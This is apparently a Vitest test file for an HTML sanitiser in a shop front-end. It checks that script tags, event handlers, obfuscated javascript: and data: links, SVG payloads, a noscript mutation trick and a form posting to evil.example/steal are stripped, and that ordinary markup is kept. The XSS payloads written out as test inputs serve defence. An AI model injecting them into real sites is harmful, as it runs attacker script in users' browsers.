// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

// What no sanitised output may ever hold, whatever went in.
function expectInert(html: string) {
  const box = document.createElement('div')
  box.innerHTML = html
  expect(box.querySelector('script, style, iframe, frame, object, embed, form, input, button, svg, math, meta, base, link, noscript')).toBeNull()
  for (const el of box.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(/^on|^xlink|^id$|^name$|^class$|^srcset$|^action$/i)
    }
  }
  for (const a of box.querySelectorAll('a[href]')) expect(a.getAttribute('href')).toMatch(/^https?:\/\//)
  for (const img of box.querySelectorAll('img')) expect(img.getAttribute('src')).toMatch(/^(https?:\/\/|\/(?![/\\]))/)
}

describe('sanitizeHtml', () => {
  const hostile: Array<[string, string, string]> = [
    ['script tag', '<script>window.__pwned=1</script><p>正文</p>', '<p>正文</p>'],
    ['img onerror with a broken source', '<img src=x onerror="window.__pwned=1">', ''],
    ['img onerror with a good source', '<img src="https://img.example.com/a.png" onerror="window.__pwned=1">', '<img src="https://img.example.com/a.png">'],
    ['onclick on a paragraph', '<p onclick="window.__pwned=1">点我</p>', '<p>点我</p>'],
    ['javascript: link', '<a href="javascript:alert(1)">链接</a>', '<a>链接</a>'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接</a>', '<a>链接</a>'],
    ['mixed case with an entity colon', '<a href="jAvAsCrIpT&#58;alert(1)">链接</a>', '<a>链接</a>'],
    ['entities and whitespace in the scheme', '<a href=" &#106;ava&#x09;script&#x3A;alert(1)">链接</a>', '<a>链接</a>'],
    ['javascript: that mentions http', '<a href="javascript:alert(1)//http://x.example">链接</a>', '<a>链接</a>'],
    ['svg with script', '<svg><script>window.__pwned=1</script></svg><p>后</p>', '<p>后</p>'],
    ['svg with onload', '<svg onload="window.__pwned=1"><circle r="5"></circle></svg>', ''],
    ['svg image source', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', ''],
    ['iframe', '<iframe src="https://evil.example/"></iframe><p>文</p>', '<p>文</p>'],
    ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
    ['style element and expression()', '<style>p{background:url(javascript:alert(1))}</style><p style="width:expression(alert(1))">文</p>', '<p>文</p>'],
    ['style url() among kept declarations', '<p style="color:#333;background-image:url(https://t.example/p.gif)">文</p>', '<p style="color: #333">文</p>'],
    ['form with an action', '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>', '提交'],
    ['meta refresh and base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">', ''],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', '<p></p>'],
    ['ids, names and app classes', '<div id="__TALVIRN__" name="x" class="kit-page van-overlay">文</div>', '<div>文</div>'],
    ['protocol-relative and backslash images', '<img src="//evil.example/a.png"><img src="/\\evil.example/a.png">', ''],
    [
      'link events and target',
      '<a href="https://shop.example.com" onmouseover="alert(1)" target="_self">店</a>',
      '<a href="https://shop.example.com/" target="_blank" rel="noopener noreferrer nofollow">店</a>',
    ],
  ]
  it.each(hostile)('neutralises %s', (_name, input, expected) => {
    const out = sanitizeHtml(input)
    expect(out).toBe(expected)
    expectInert(out)
  })

  it.each([
    ['a relative link', '<a href="/pages/goods/list?id=5">商品</a>'],
    ['an anchor', '<a href="#top">顶部</a>'],
    ['a protocol-relative link', '<a href="//evil.example/">外站</a>'],
    ['a mail link', '<a href="mailto:a@example.com">邮件</a>'],
  ])('drops the address of %s and keeps its text', (_name, input) => {
    const out = sanitizeHtml(input)
    expect(out).toMatch(/^<a>[^<]+<\/a>$/)
  })

  const harmless: Array<[string, string, string]> = [
    ['bold and strong', '<p><b>粗体</b>与<strong>强调</strong></p>', '<p><b>粗体</b>与<strong>强调</strong></p>'],
    ['paragraphs and line breaks', '<p>一</p><p>二<br/>三</p>', '<p>一</p><p>二<br>三</p>'],
    ['a centred paragraph by style', '<p style="text-align:center;">标题</p>', '<p style="text-align: center">标题</p>'],
    ['a centred paragraph by align', '<p align="center">标题</p>', '<p align="center">标题</p>'],
    [
      'an https image with its width',
      '<img src="https://img.example.com/a.png" style="width:100%;">',
      '<img src="https://img.example.com/a.png" style="width: 100%">',
    ],
    ['an http image', '<img src="http://img.example.com/a.png" alt="图">', '<img src="http://img.example.com/a.png" alt="图">'],
    ['an image of our own by path', '<img src="/movaro/imgs/banner1.png">', '<img src="/movaro/imgs/banner1.png">'],
    [
      'an http link',
      '<a href="http://shop.example.com/a?b=%2F">店</a>',
      '<a href="http://shop.example.com/a?b=%2F" target="_blank" rel="noopener noreferrer nofollow">店</a>',
    ],
    ['lists and headings', '<h3>标题</h3><ol><li>甲</li></ol>', '<h3>标题</h3><ol><li>甲</li></ol>'],
  ]
  it.each(harmless)('keeps %s', (_name, input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected)
  })

  it('answers nothing for nothing', () => {
    expect(sanitizeHtml('')).toBe('')
    expect(sanitizeHtml(undefined as unknown as string)).toBe('')
  })
})
